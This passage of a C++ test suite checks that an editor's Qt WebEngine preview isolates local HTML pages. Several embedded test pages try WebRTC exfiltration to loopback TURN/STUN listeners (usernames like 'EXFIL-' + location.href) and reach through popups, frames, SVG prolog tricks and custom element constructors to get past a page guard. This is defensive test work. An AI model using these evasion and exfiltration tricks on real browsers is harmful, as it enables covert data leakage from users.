        QString page = QStringLiteral("<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>%1</title></head>"
                                      "<body style=\"margin:0;height:600px\">%2<script>var R = [location.href, document.URL, "
                                      "document.baseURI, document.getElementById('link').href];</script></body></html>")
                           .arg(QLatin1String(c.name), QLatin1String(c.body));
        page.replace(QStringLiteral("PORT"), QString::number(listener.Port()));
        const QString path = WriteFile(QStringLiteral("%1.html").arg(QLatin1String(c.name)), page.toUtf8());
        TfmEditor* w = PreviewShown(path);
        ASSERT_NE(w, nullptr);
        QWebEnginePage* view = w->Preview->WebBrowser->page();
        // What the page reads of its own address: its file's name, no folder.
        const QString seen = RunScript(view, QStringLiteral("R.join(' ')"));
        EXPECT_TRUE(seen.contains(QStringLiteral("/%1.html").arg(QLatin1String(c.name)))) << seen.toStdString();
        EXPECT_FALSE(seen.contains(QFileInfo(docs_.path()).fileName())) << seen.toStdString();
        EXPECT_FALSE(seen.contains(QStringLiteral("/tmp"))) << seen.toStdString();
        // The user sees the file itself.
        EXPECT_EQ(w->Preview->cbURLs->currentText(), path);

        QWidget* surface = w->Preview->WebBrowser->focusProxy();
        ASSERT_NE(surface, nullptr);
        ASSERT_TRUE(WaitFor([&] { return surface->isVisible() && surface->width() > 400; }, test::kLoadedWaitMs));
        WaitFor([] { return false; }, 300);
        QTest::mouseMove(surface, c.click);
        WaitFor([&] { return w->Preview->StatusText->text().contains(QStringLiteral("127.0.0.1")); }, 3000);
        QTest::mouseClick(surface, Qt::LeftButton, {}, c.click);
        WaitFor([] { return false; }, 1500);
        EXPECT_EQ(listener.connections, 0) << listener.raw.toStdString();
        EXPECT_TRUE(IsLocalPageUrl(view->url())) << view->url().toString().toStdString();
        w->close();
    }
}


// Every window and frame a page can make or reach is without peer
// connections before the page's script gets it: popups (with and without a
// click), a window from document.open's three-argument form, frames written
// in the page (reached by name at once), frames of a popup and of a frame.
TEST_F(PreviewPageTest, NoWindowOrFrameOfALocalPageMakesPeerConnections)
{
    TLoopbackListener listener;
    TLoopbackDatagrams stun;
    ASSERT_TRUE(listener.Port() != 0);
    ASSERT_TRUE(stun.Port() != 0);
    WriteFile(QStringLiteral("inner.html"), "<p>inner</p>");
    const QString svg = QStringLiteral("<?xml version=\"1.0\"?><!DOCTYPE svg [<!ENTITY e '>'>]><!-- > --><svg xmlns='http://www.w3.org/2000/svg'>"
                                       "<script>parent.postMessage('Svg:' + typeof RTCPeerConnection + ',' + typeof webkitRTCPeerConnection, '*');"
                                       "</script></svg>");
    WriteFile(QStringLiteral("picture.svg"), svg.toUtf8());
    QString page = QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="utf-8"><title>windows</title></head>
<body style="height:600px"><div id="box" style="display:none">
<iframe name="plain"></iframe><iframe name="blankSrc" src="about:blank"></iframe><iframe name="byDocument"></iframe>
<iframe name="sandboxed" sandbox="allow-scripts allow-same-origin"></iframe><iframe name="loading" src="inner.html"></iframe>
<iframe name="srcdoc" srcdoc="<p>x</p>"></iframe><iframe src="picture.svg"></iframe>
<object name="object" data="inner.html"></object><iframe src="DATASVG"></iframe><iframe id="blobFrame"></iframe>
</div>
<script>
var R = {};
// What a window offers: each constructor, and whether an offer is made.
function peer(win, tag) {
  if (!win) { R[tag] = 'no window'; return; }
  var out = [];
  try {
    ['RTCPeerConnection', 'webkitRTCPeerConnection'].forEach(function (n) { out.push(n + ':' + typeof win[n]); });
    var PC = win.RTCPeerConnection || win.webkitRTCPeerConnection;
    if (!PC) { R[tag] = out.join(','); return; }
    var pc = new PC({ iceServers: [{ urls: 'turn:127.0.0.1:PORT?transport=tcp', username: 'EXFIL-' + tag, credential: 'x' },
                                   { urls: 'stun:127.0.0.1:UPORT' }] });
    pc.createDataChannel('x');
    R[tag] = out.concat('made').join(',');
    pc.createOffer().then(function (o) { R[tag] += ',offer'; return pc.setLocalDescription(o); });
  } catch (e) { R[tag] = out.concat('refused').join(','); }
}
function attempt(tag, get) { try { peer(get(), tag); } catch (e) { R[tag] = 'no window'; } }
function later(tag, get) { setTimeout(function () { attempt(tag, get); }, 300); }
// Documents that are no HTML pages say what they found themselves.
R.DataSvg = R.BlobSvg = 'no window';
addEventListener('message', function (e) { var m = /^(\w+):(.*)$/.exec(e.data); if (m) R[m[1]] = m[2]; });
document.getElementById('blobFrame').src = URL.createObjectURL(new Blob([SVGSOURCE.replace('Svg:', 'BlobSvg:')], { type: 'image/svg+xml' }));
function windows(prefix) {
  var w = null;
  attempt(prefix + 'Popup', function () { return w = window.open(''); });
  later(prefix + 'PopupLater', function () { return w; });
  attempt(prefix + 'PopupBlank', function () { return window.open('about:blank', 'named'); });
  attempt(prefix + 'DocumentOpen', function () { return document.open('', 'other', ''); });
  attempt(prefix + 'PopupFrame', function () {
    var d = window.open('', 'third').document;
    return d.body.appendChild(d.createElement('iframe')).contentWindow;
  });
}
// Frames written in the page, reached at once by name or number.
attempt('Main', function () { return window; });
attempt('Plain', function () { return plain; });
attempt('BlankSrc', function () { return frames.blankSrc; });
attempt('ByDocument', function () { return document.byDocument; });
attempt('Sandboxed', function () { return sandboxed; });
attempt('Loading', function () { return loading; });
attempt('Srcdoc', function () { return frames.srcdoc; });
later('PlainLater', function () { return plain; });
later('LoadingLater', function () { return loading; });
// A frame's own window and frames.
attempt('FramePopup', function () { return plain.open(''); });
attempt('FrameFrame', function () {
  var d = frames.blankSrc.document;
  return d.body.appendChild(d.createElement('iframe')).contentWindow;
});
// A script inserted together with a frame that loads an address.
(function () {
  var holder = document.createElement('div'), f = document.createElement('iframe'), s = document.createElement('script');
  f.name = 'together'; f.src = 'inner.html';
  s.textContent = "attempt('Together', function () { return together; });";
  holder.append(f, s);
  document.getElementById('box').appendChild(holder);
})();
// A custom element inserted together with a frame.
customElements.define('x-reach', class extends HTMLElement {
  connectedCallback() { attempt('Custom', function () { return frames.customFrame; }); }
});
document.getElementById('box').insertAdjacentHTML('beforeend', '<iframe name="customFrame" src="inner.html"></iframe><x-reach></x-reach>');
// A frame and a script written by a script.
document.write('<div style="display:none"><iframe name="written" src="inner.html"></iframe></div><script>attempt("Written", function () { return written; });<\/script>');
// The object's frame, asked for on every turn until it is there.
(function poll(n) {
  try { if (frames.object && typeof frames.object.document === 'object' || n > 200) { attempt('Object', function () { return frames.object; }); return; } } catch (e) {}
  setTimeout(function () { poll(n + 1); }, 0);
})(0);
windows('');
document.addEventListener('click', function () { R.clicked = 1; windows('Click'); });
</script></body></html>)");
    page.replace(QStringLiteral("DATASVG"), QStringLiteral("data:image/svg+xml,")
                                                 + QString::fromLatin1(QUrl::toPercentEncoding(QString(svg).replace(QStringLiteral("Svg:"), QStringLiteral("DataSvg:")))));
    page.replace(QStringLiteral("SVGSOURCE"),
                 QStringLiteral("'%1'").arg(QString(svg).replace(u'\'', QStringLiteral("\\'")).replace(u'<', QStringLiteral("\\x3c"))));
    page.replace(QStringLiteral("UPORT"), QString::number(stun.Port()));
    page.replace(QStringLiteral("PORT"), QString::number(listener.Port()));
    const QString path = WriteFile(QStringLiteral("windows.html"), page.toUtf8());
    TfmEditor* w = PreviewShown(path);
    ASSERT_NE(w, nullptr);
    QWebEnginePage* view = w->Preview->WebBrowser->page();
    QWidget* surface = w->Preview->WebBrowser->focusProxy();
    ASSERT_NE(surface, nullptr);
    ASSERT_TRUE(WaitFor([&] { return surface->isVisible() && surface->width() > 200; }, test::kLoadedWaitMs));
    // A click on the page (the view may take a moment to take clicks on a busy machine).
    for (int i = 0; i < 5 && RunScript(view, QStringLiteral("String(R.clicked)")) != QStringLiteral("1"); ++i) {
        WaitFor([] { return false; }, 300);
        QTest::mouseMove(surface, QPoint(400, 300));
        QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(400, 300));
        WaitFor([&] { return RunScript(view, QStringLiteral("String(R.clicked)")) == QStringLiteral("1"); }, 2000);
    }
    QStringList all;
    for (const char* tag : {"Main", "Plain", "BlankSrc", "ByDocument", "Sandboxed", "Loading", "Srcdoc", "PlainLater",
                            "LoadingLater", "FramePopup", "FrameFrame", "Together", "Custom", "Written", "Object", "Svg", "DataSvg", "BlobSvg"})
        all << QLatin1String(tag);
    for (const QString& prefix : {QString(), QStringLiteral("Click")})
        for (const char* kind : {"Popup", "PopupLater", "PopupBlank", "DocumentOpen", "PopupFrame"})
            all << prefix + QLatin1String(kind);
    const QString keys = QStringLiteral("['%1']").arg(all.join(QStringLiteral("','")));
    ASSERT_TRUE(WaitFor([&] {
        return RunScript(view, keys + QStringLiteral(".every(function (k) { return k in R; })")) == QStringLiteral("true");
    }, test::kLoadedWaitMs)) << RunScript(view, QStringLiteral("JSON.stringify(R)")).toStdString();
    WaitFor([] { return false; }, 2000); // offers, ICE gathering and late connections would show now
    const QString none = QStringLiteral("RTCPeerConnection:undefined,webkitRTCPeerConnection:undefined");
    for (const QString& tag : all) {
        const QString got = RunScript(view, QStringLiteral("R.%1").arg(tag));
        // A window the page never gets is as good as one without the constructors.
        // A frame of another origin cannot even be asked ("refused").
        EXPECT_TRUE(got == none || got == QStringLiteral("no window") || got == QStringLiteral("undefined,undefined")
                    || got == QStringLiteral("refused"))
            << tag.toStdString() << ": " << got.toStdString();
    }
    EXPECT_EQ(listener.connections, 0) << listener.requests.join(u'|').toStdString();
    EXPECT_EQ(stun.datagrams, 0);
}

// The links the file writes still work, with the page's scripts on and
// off: a click on a link to a web address leaves for exactly that address
// (its query written with a character reference), and a link within the
// folder moves there.
TEST_F(PreviewPageTest, WrittenLinksLeaveAndFolderLinksMoveWithScriptsOnAndOff)
{
    WithScriptsOnAndOff([&](const bool scripts, QWebEngineSettings*& settings) {
        TLoopbackListener listener;
        ASSERT_TRUE(listener.Port() != 0);
        WriteFile(QStringLiteral("second.html"), "<!DOCTYPE html><title>second</title><p>second</p>");
        const QString path = WriteFile(QStringLiteral("links.html"), QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="utf-8"><title>links</title></head>
<body style="margin:0;height:600px"><script>var built = 1;</script>
<a href="http://127.0.0.1:PORT/written?a=1&amp;b=2" style="position:absolute;left:0;top:0;width:300px;height:100px;display:block">away</a>
<a href="second.html" style="position:absolute;left:0;top:200px;width:300px;height:100px;display:block">second</a>
<a href="http://127.0.0.1:PORT" style="position:absolute;left:320px;top:0;width:80px;height:100px;display:block">bare</a>
</body></html>)").replace(QStringLiteral("PORT"), QString::number(listener.Port())).toUtf8());
        TfmEditor* w = PreviewShown(path);
        ASSERT_NE(w, nullptr);
        QWebEnginePage* view = w->Preview->WebBrowser->page();
        settings = view->profile()->settings();
        EXPECT_EQ(RunScript(view, QStringLiteral("String(typeof built)")), scripts ? QStringLiteral("number") : QString());
        // The view may make its drawing surface anew with each page.
        auto surface = [&] { return w->Preview->WebBrowser->focusProxy(); };
        auto ready = [&] { return surface() && surface()->isVisible() && surface()->width() > 400; };
        // A click on a link once the status line shows where it goes.
        auto click = [&](const QPoint at, const QString& shown) {
            QTest::mouseMove(surface(), at);
            WaitFor([&] { return w->Preview->StatusText->text().contains(shown); }, 3000);
            QTest::mouseClick(surface(), Qt::LeftButton, {}, at);
        };
        ASSERT_TRUE(WaitFor(ready, 5000));
        WaitFor([] { return false; }, 300);
        // Within the folder.
        const QPoint second(scripts ? 40 : 50, 250);
        click(second, QStringLiteral("second.html"));
        EXPECT_TRUE(WaitFor([&] { return view->url().path().endsWith(QStringLiteral("/second.html")); }, 10000))
            << view->url().toString().toStdString();
        // Back on the page, the link to the web.
        w->Preview->cbURLs->setEditText(path);
        w->Preview->NavigateAddress();
        ASSERT_TRUE(WaitFor([&] { return view->url().path().endsWith(QStringLiteral("/links.html")) && !w->Preview->Loading(); }));
        ASSERT_TRUE(WaitFor(ready, 5000));
        WaitFor([] { return false; }, 300);
        const QPoint away(scripts ? 30 : 60, 40);
        click(away, QStringLiteral("/written"));
        EXPECT_TRUE(WaitFor([&] { return listener.requests.join(u'|').contains(QStringLiteral("GET /written?a=1&b=2 ")); }, 10000))
            << listener.requests.join(u'|').toStdString();
        // A server's address written without a path leaves like one with "/".
        w->Preview->cbURLs->setEditText(path);
        w->Preview->NavigateAddress();
        ASSERT_TRUE(WaitFor([&] { return view->url().path().endsWith(QStringLiteral("/links.html")) && !w->Preview->Loading(); }));
        ASSERT_TRUE(WaitFor(ready, 5000));
        WaitFor([] { return false; }, 300);
        const QPoint bare(scripts ? 350 : 370, 40);
        click(bare, QString::number(listener.Port()));
        EXPECT_TRUE(WaitFor([&] { return listener.requests.join(u'|').contains(QStringLiteral("GET / ")); }, 10000))
            << listener.requests.join(u'|').toStdString();
        w->close();
    });
}

// The engine's own switches (the wall's proxy, the sandbox it runs without
// as root) stay its own: once a page is previewed, a program started from
// here ("Внешний просмотр", "Проверка кода") gets the environment the user
// started the program with.
TEST_F(PreviewPageTest, ProgramsStartedAfterAPreviewGetTheUsersEnvironment)
{
    qputenv("ZKL_USERS_OWN", "kept");
    const std::shared_ptr<void> restore(nullptr, [](void*) {
        qunsetenv("ZKL_USERS_OWN");
        SetAddressLauncher(QString());
    });
    const QString path = WriteFile(QStringLiteral("page.html"), "<!DOCTYPE html><title>page</title><p>page</p>");
    TfmEditor* w = PreviewShown(path);
    ASSERT_NE(w, nullptr);
    // The external view's launcher writes what it got.
    const QString seen = docs_.filePath(QStringLiteral("launcher-env.txt"));
    const QString launcher = WriteFile(QStringLiteral("launcher.sh"), QStringLiteral("#!/bin/sh\nenv > '%1'\n").arg(seen).toUtf8());
    ASSERT_TRUE(QFile::setPermissions(launcher, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
    SetAddressLauncher(launcher);
    dxPreviewInBrowserClick(main_.get());
    ASSERT_TRUE(WaitFor([&] { return QFileInfo(seen).size() > 0; }, 10000));
    WaitFor([] { return false; }, 300);
    QFile file(seen);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const QString external = QString::fromLocal8Bit(file.readAll());
    const TCheckRun check = RunCapture({QStringLiteral("/usr/bin/env")}, 10000);
    ASSERT_TRUE(check.Started);
    for (const QString& env : {external, check.Lines.join(u'\n')}) {
        EXPECT_TRUE(env.contains(QStringLiteral("ZKL_USERS_OWN=kept"))) << env.toStdString();
        EXPECT_FALSE(env.contains(QStringLiteral("QTWEBENGINE_DISABLE_SANDBOX"))) << env.toStdString();
        EXPECT_FALSE(env.contains(QStringLiteral("QTWEBENGINE_CHROMIUM_FLAGS"))) << env.toStdString();
    }
}

// An ordinary site: a page in a subfolder shows with the site's styles,
// scripts and pictures (`../css`, `../js`, `../images`), previewed itself
// or reached by a link from the start page; a file beside the site stays
// out of reach.
TEST_F(PreviewPageTest, SubfolderPageOfASiteShowsWithTheSitesFiles)
{
    ASSERT_TRUE(QDir(docs_.path()).mkpath(QStringLiteral("site/css")));
    ASSERT_TRUE(QDir(docs_.path()).mkpath(QStringLiteral("site/js")));
    ASSERT_TRUE(QDir(docs_.path()).mkpath(QStringLiteral("site/images")));
    ASSERT_TRUE(QDir(docs_.path()).mkpath(QStringLiteral("site/sub")));
    {
        QImage picture(5, 3, QImage::Format_RGB32);
        picture.fill(Qt::red);
        ASSERT_TRUE(picture.save(docs_.filePath(QStringLiteral("site/images/logo.png"))));
        ASSERT_TRUE(picture.save(docs_.filePath(QStringLiteral("beside.png"))));
    }
    WriteFile(QStringLiteral("site/css/site.css"), "body { margin-left: 37px; }");
    WriteFile(QStringLiteral("site/js/site.js"), "window.siteScript = 'ran';");
    const QString index = WriteFile(QStringLiteral("site/index.html"), R"(<!DOCTYPE html><html><head><meta charset="utf-8">
<title>start</title><link rel="stylesheet" href="css/site.css"></head><body style="height:600px">
<a href="sub/page.html" style="position:absolute;left:0;top:0;width:300px;height:100px;display:block">page</a></body></html>)");
    const QString page = WriteFile(QStringLiteral("site/sub/page.html"), R"(<!DOCTYPE html><html><head><meta charset="utf-8">
<title>sub page</title><link rel="stylesheet" href="../css/site.css"><script src="../js/site.js"></script></head>
<body><img id="logo" src="../images/logo.png"><img id="beside" src="../../beside.png"></body></html>)");
    auto looksWhole = [&](QWebEnginePage* view) {
        // Read in one go, again until whole: the refresh after a preview's
        // load may still be on its way.
        const QString probe = QStringLiteral(
            "[String(window.siteScript), getComputedStyle(document.body).marginLeft,"
            " document.getElementById('logo').naturalWidth, document.getElementById('beside').naturalWidth].join(' ')");
        QString seen;
        WaitFor([&] { return (seen = RunScript(view, probe)) == QStringLiteral("ran 37px 5 0"); }, 10000);
        EXPECT_EQ(seen, QStringLiteral("ran 37px 5 0"));
    };
    {
        SCOPED_TRACE("previewed itself");
        TfmEditor* w = PreviewShown(page);
        ASSERT_NE(w, nullptr);
        looksWhole(w->Preview->WebBrowser->page());
        w->close();
    }
    SCOPED_TRACE("reached by a link");
    TfmEditor* w = PreviewShown(index);
    ASSERT_NE(w, nullptr);
    QWebEnginePage* view = w->Preview->WebBrowser->page();
    auto surface = [&] { return w->Preview->WebBrowser->focusProxy(); };
    ASSERT_TRUE(WaitFor([&] { return surface() && surface()->isVisible() && surface()->width() > 400; }, 5000));
    WaitFor([] { return false; }, 300);
    // From elsewhere onto the link: the view sees the mouse arrive.
    QTest::mouseMove(surface(), QPoint(350, 300));
    QTest::mouseMove(surface(), QPoint(40, 40));
    // The status line names the file, not the preview's own address.
    EXPECT_TRUE(WaitFor([&] { return w->Preview->StatusText->text() == page; }, 3000))
        << w->Preview->StatusText->text().toStdString();
    QTest::mouseClick(surface(), Qt::LeftButton, {}, QPoint(40, 40));
    ASSERT_TRUE(WaitFor([&] { return view->url().path().endsWith(QStringLiteral("/sub/page.html")) && !w->Preview->Loading(); }, 10000))
        << view->url().toString().toStdString();
    looksWhole(view);
    EXPECT_EQ(w->Preview->cbURLs->currentText(), page);
    // The title names the page shown now.
    EXPECT_TRUE(WaitFor([&] { return DocDisplayName(w, 1) == QStringLiteral("sub page"); }, 5000))
        << DocDisplayName(w, 1).toStdString();
    EXPECT_TRUE(main_->windowTitle().contains(QStringLiteral("sub page"))) << main_->windowTitle().toStdString();
}

// A start page lying in a folder that holds much else (the downloads, the
// temporary folder, a folder above the home) makes no site of it: a page
// below reads its own files but none beside its folder there, while a
// site inside the downloads still reaches across its subfolders.
TEST_F(PreviewPageTest, SiteNeverWidensToAFolderThatHoldsEverythingElse)
{
    const QDir docs(docs_.path());
    // The home and temporary folders inside the test's own, as they were after.
    struct TEnvBack {
        const char* name;
        bool set = qEnvironmentVariableIsSet(name);
        QByteArray value = qgetenv(name);
        ~TEnvBack() { set ? qputenv(name, value) : qunsetenv(name); }
    } homeBack{"HOME"}, tmpBack{"TMPDIR"};
    ASSERT_TRUE(docs.mkpath(QStringLiteral("home/Downloads/a")) && docs.mkpath(QStringLiteral("home/Downloads/site/sub"))
                && docs.mkpath(QStringLiteral("tmp/x")) && docs.mkpath(QStringLiteral("bob/x")));
    qputenv("HOME", docs.filePath(QStringLiteral("home")).toLocal8Bit());
    qputenv("TMPDIR", docs.filePath(QStringLiteral("tmp")).toLocal8Bit());
    {
        QImage picture(5, 3, QImage::Format_RGB32);
        picture.fill(Qt::red);
        for (const char* name : {"home/Downloads/theirs.png", "home/Downloads/a/own.png", "home/Downloads/site/theirs.png",
                                 "home/Downloads/site/sub/own.png", "tmp/theirs.png", "tmp/x/own.png",
                                 "home/theirs.png", "bob/x/own.png"})
            ASSERT_TRUE(picture.save(docs.filePath(QLatin1String(name))));
    }
    // Start pages saved where they lie among other files (a page fetched
    // into the downloads, another user's in the temporary folder).
    for (const char* name : {"home/Downloads/index.html", "home/Downloads/a/index.html", "home/Downloads/site/index.html",
                             "tmp/index.html", "index.html"})
        WriteFile(QLatin1String(name), "<p>start</p>");
    struct Case {
        const char* page;
        const char* far;  // a picture outside the page's own folder
        const char* seen; // own and far picture widths
    } cases[] = {
        {"home/Downloads/a/page.html", "../theirs.png", "5 0"},
        {"tmp/x/page.html", "../theirs.png", "5 0"},
        {"bob/x/page.html", "../../home/theirs.png", "5 0"},
        {"home/Downloads/site/sub/page.html", "../theirs.png", "5 5"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.page);
        const QString path = WriteFile(QLatin1String(c.page),
                                       QByteArray("<!DOCTYPE html><html><body><img id=\"own\" src=\"own.png\"><img id=\"far\" src=\"")
                                           + c.far + "\"></body></html>");
        TfmEditor* w = PreviewShown(path);
        ASSERT_NE(w, nullptr);
        QWebEnginePage* view = w->Preview->WebBrowser->page();
        const QString probe = QStringLiteral("document.readyState == 'complete' ? document.getElementById('own').naturalWidth"
                                             " + ' ' + document.getElementById('far').naturalWidth : ''");
        QString seen;
        WaitFor([&] { return (seen = RunScript(view, probe)) == QLatin1String(c.seen); }, 5000);
        EXPECT_EQ(seen, QLatin1String(c.seen));
        w->close();
    }
}

// A link a site's page writes to a page beside the site (`../other/...`)
// goes there on the user's click, as it does in a browser reading the
// files: to that page in its own site, not to a page of that name inside
// this one.
TEST_F(PreviewPageTest, WrittenLinkToAPageBesideTheSiteGoesThere)
{
    ASSERT_TRUE(QDir(docs_.path()).mkpath(QStringLiteral("site/other")) && QDir(docs_.path()).mkpath(QStringLiteral("other")));
    const QString index = WriteFile(QStringLiteral("site/index.html"), R"(<!DOCTYPE html><html><head><title>start</title></head>
<body style="height:600px"><a href="../other/page.html" style="position:absolute;left:0;top:0;width:300px;height:100px;display:block">other</a>
</body></html>)");
    WriteFile(QStringLiteral("site/other/page.html"), "<html><head><title>inside</title></head><body>inside</body></html>");
    const QString other = WriteFile(QStringLiteral("other/page.html"), "<html><head><title>beside</title></head><body>beside</body></html>");
    WithScriptsOnAndOff([&](const bool scripts, QWebEngineSettings*& settings) {
        TfmEditor* w = PreviewShown(index);
        ASSERT_NE(w, nullptr);
        QWebEnginePage* view = w->Preview->WebBrowser->page();
        settings = view->profile()->settings();
        auto surface = [&] { return w->Preview->WebBrowser->focusProxy(); };
        ASSERT_TRUE(WaitFor([&] { return surface() && surface()->isVisible() && surface()->width() > 400; }, 5000));
        WaitFor([] { return false; }, 300);
        QTest::mouseMove(surface(), QPoint(350, 300));
        QTest::mouseMove(surface(), QPoint(40, 40));
        WaitFor([] { return false; }, 200);
        QTest::mouseClick(surface(), Qt::LeftButton, {}, QPoint(40, 40));
        EXPECT_TRUE(WaitFor([&] { return view->title() == QStringLiteral("beside") && !w->Preview->Loading(); }, 10000))
            << view->title().toStdString() << " " << view->url().toString().toStdString();
        EXPECT_EQ(w->Preview->cbURLs->currentText(), other);
        w->close();
    });
}

// A typed web address of a local HTTPS server: the wall lets its TLS
// handshake through, and a certificate the engine does not accept (one the
// server made for itself) shows our page saying so, instead of the
// previous page staying as if nothing had been asked.
TEST_F(PreviewPageTest, HttpsServerWithItsOwnCertificateIsReachedAndSaysWhyNotShown)
{
    quint16 port = 0;
    {
        QTcpServer probe;
        ASSERT_TRUE(probe.listen(QHostAddress::LocalHost));
        port = probe.serverPort();
    }
    const QString server = QStringLiteral(
        "import http.server, ssl\n"
        "class H(http.server.BaseHTTPRequestHandler):\n"
        "    def do_GET(self):\n"
        "        self.send_response(200); self.end_headers(); self.wfile.write(b'<title>tls</title>')\n"
        "s = http.server.HTTPServer(('127.0.0.1', %1), H)\n"
        "c = ssl.SSLContext(ssl.PROTOCOL_TLS_SERVER); c.load_cert_chain('%2', '%3')\n"
        "c.set_alpn_protocols(['h2', 'http/1.1'])\n"
        "s.socket = c.wrap_socket(s.socket, server_side=True, do_handshake_on_connect=False)\n"
        "print('serving', flush=True)\n"
        "s.serve_forever()\n")
        .arg(port).arg(zkl::test::DataPath(QStringLiteral("https/cert.pem")), zkl::test::DataPath(QStringLiteral("https/key.pem")));
    QProcess web;
    web.setProcessChannelMode(QProcess::MergedChannels);
    web.start(QStringLiteral("timeout"), {QStringLiteral("60"), QStringLiteral("python3"), QStringLiteral("-u"), QStringLiteral("-c"), server});
    ASSERT_TRUE(web.waitForStarted(10000));
    const std::shared_ptr<void> stop(nullptr, [&web](void*) {
        web.terminate();
        if (!web.waitForFinished(5000))
            web.kill();
    });
    QByteArray log;
    ASSERT_TRUE(WaitFor([&] { return (log += web.readAll()).contains("serving"); }, 20000)) << log.toStdString();
    TfmEditor* w = PreviewShown(WriteFile(QStringLiteral("a.html"), "<p>before</p>"));
    ASSERT_NE(w, nullptr);
    w->Preview->cbURLs->setEditText(QStringLiteral("https://127.0.0.1:%1/").arg(port));
    w->Preview->NavigateAddress();
    QWebEnginePage* view = w->Preview->WebBrowser->page();
    const QString said = QStringLiteral("Сертификат сервера 127.0.0.1:%1 не подтверждён").arg(port);
    QString text;
    EXPECT_TRUE(WaitFor([&] { return (text = RunScript(view, QStringLiteral("document.body ? document.body.innerText : ''"))).contains(said); }, 20000))
        << text.toStdString();
    // The server heard the handshake, which the engine ended on its certificate.
    EXPECT_TRUE(WaitFor([&] { return (log += web.readAll()).contains("CERTIFICATE_UNKNOWN"); }, 5000)) << log.toStdString();
}

// A local page beside a folder mapped to a web server: its script's moves
// to the mapped files, and its step back to a web page shown before, reach
// no server; the user's click on a link the page writes goes there.
TEST_F(PreviewPageTest, NoMoveAScriptMakesReachesAMappedOrWebAddress)
{
    TLoopbackListener server(QByteArrayLiteral("<html><head><title>served</title></head><body>served</body></html>"));
    ASSERT_TRUE(server.Port() != 0);
    const QString base = QStringLiteral("http://127.0.0.1:%1").arg(server.Port());
    ASSERT_TRUE(QDir(docs_.path()).mkpath(QStringLiteral("site")));
    WriteFile(QStringLiteral("site/a.html"), "<p>a</p>");
    WriteFile(QStringLiteral("site/b.html"), "<p>b</p>");
    const QString path = WriteFile(QStringLiteral("page.html"), R"(<!DOCTYPE html><html><head><meta charset="utf-8">
<title>page</title></head><body style="margin:0;height:600px">
<a href="site/b.html" style="position:absolute;left:0;top:0;width:300px;height:100px;display:block">b</a>
<script>
var moves = 0;
setInterval(function () {
  ++moves;
  if (moves === 1) history.back();
  else if (moves % 2) location.href = 'site/a.html';
  else location.assign('site/b.html?' + moves);
}, 150);
</script></body></html>)");
    main_->AppOptions.ReplaceAddrs = true;
    main_->ReplaceAddrsList = {{docs_.filePath(QStringLiteral("site")) + u'/', base + QStringLiteral("/map-site/")}};
    TfmEditor* w = Open(path);
    ASSERT_NE(w, nullptr);
    main_->resize(900, 700);
    main_->show();
    w->showMaximized();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(main_.get()));
    // A web page first, typed by the user: the page's history then holds it.
    w->SetPage(1);
    ASSERT_TRUE(WaitFor([&] { return w->Preview->RefreshesDone() >= 1 && !w->Preview->Loading(); }));
    w->Preview->cbURLs->setEditText(base + QStringLiteral("/typed"));
    w->Preview->NavigateAddress();
    ASSERT_TRUE(WaitFor([&] { return server.requests.join(u'|').contains(QStringLiteral("GET /typed")); }));
    ASSERT_TRUE(WaitFor([&] { return !w->Preview->Loading(); }));
    w->Preview->cbURLs->setEditText(path);
    w->Preview->NavigateAddress();
    QWebEnginePage* view = w->Preview->WebBrowser->page();
    ASSERT_TRUE(WaitFor([&] { return view->url().path().endsWith(QStringLiteral("/page.html")) && !w->Preview->Loading(); }));
    const int before = int(server.requests.size());
    ASSERT_TRUE(WaitFor([&] { return RunScript(view, QStringLiteral("String(moves > 12)")) == QStringLiteral("true"); }, 10000));
    EXPECT_EQ(server.requests.mid(before).join(u'|'), QString()) << "a script's move reached the server";
    EXPECT_TRUE(view->url().path().endsWith(QStringLiteral("/page.html"))) << view->url().toString().toStdString();

    // The user's own click on the written link goes to the mapped address.
    auto surface = [&] { return w->Preview->WebBrowser->focusProxy(); };
    ASSERT_TRUE(WaitFor([&] { return surface() && surface()->isVisible() && surface()->width() > 400; }, 5000));
    // From elsewhere onto the link: the view sees the mouse arrive.
    QTest::mouseMove(surface(), QPoint(350, 300));
    QTest::mouseMove(surface(), QPoint(40, 40));
    WaitFor([&] { return w->Preview->StatusText->text().contains(QStringLiteral("b.html")); }, 3000);
    QTest::mouseClick(surface(), Qt::LeftButton, {}, QPoint(40, 40));
    EXPECT_TRUE(WaitFor([&] { return server.requests.join(u'|').contains(QStringLiteral("GET /map-site/b.html ")); }, 10000))
        << server.requests.join(u'|').toStdString();
    EXPECT_FALSE(server.requests.join(u'|').contains(QStringLiteral("a.html")));
}

// The wall below the page: whatever a local page's scripts manage to do
// before the page guard (a custom element's constructor reaching a frame's
// peer connections, an SVG whose prolog hides where its root begins), and
// even a script that has the engine's own constructors, no connection
// reaches this machine's addresses (TCP or UDP) or leaves it.
TEST_F(PreviewPageTest, NoScriptOfALocalPageReachesAnyAddress)
{
    TMachineListeners listeners;
    ASSERT_TRUE(listeners.Listening());
    WriteFile(QStringLiteral("inner.html"), "<p>inner</p>");
    QString gap = QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="utf-8"><title>gap</title></head><body>
<div id="box" style="display:none"></div><script>
customElements.define('x-gap', class extends HTMLElement { constructor() { super();
  var f = frames[frames.length - 1]; f.stop(); var PC = f.RTCPeerConnection;
  var pc = new PC({ iceServers: SERVERS });
  pc.createDataChannel('x'); pc.createOffer().then(o => pc.setLocalDescription(o)); window.keep = pc; } });
box.innerHTML = '<iframe src="inner.html"></iframe><x-gap></x-gap>';
</script></body></html>)");
    gap.replace(QStringLiteral("SERVERS"), listeners.IceServers(QStringLiteral("EXFIL-ctor-' + location.href + '")));
    QString svg = QStringLiteral(R"(<?xml version="1.0"?>
<!DOCTYPE svg [<?zkl [?>]>
<svg xmlns="http://www.w3.org/2000/svg"><text id="t" y="30">x</text>
<script>window.seen = typeof RTCPeerConnection; var PC = window.RTCPeerConnection; if (PC) { var pc = new PC({ iceServers: SERVERS });
  pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); window.keep = pc; }
</script><desc>]</desc><g></g></svg>)");
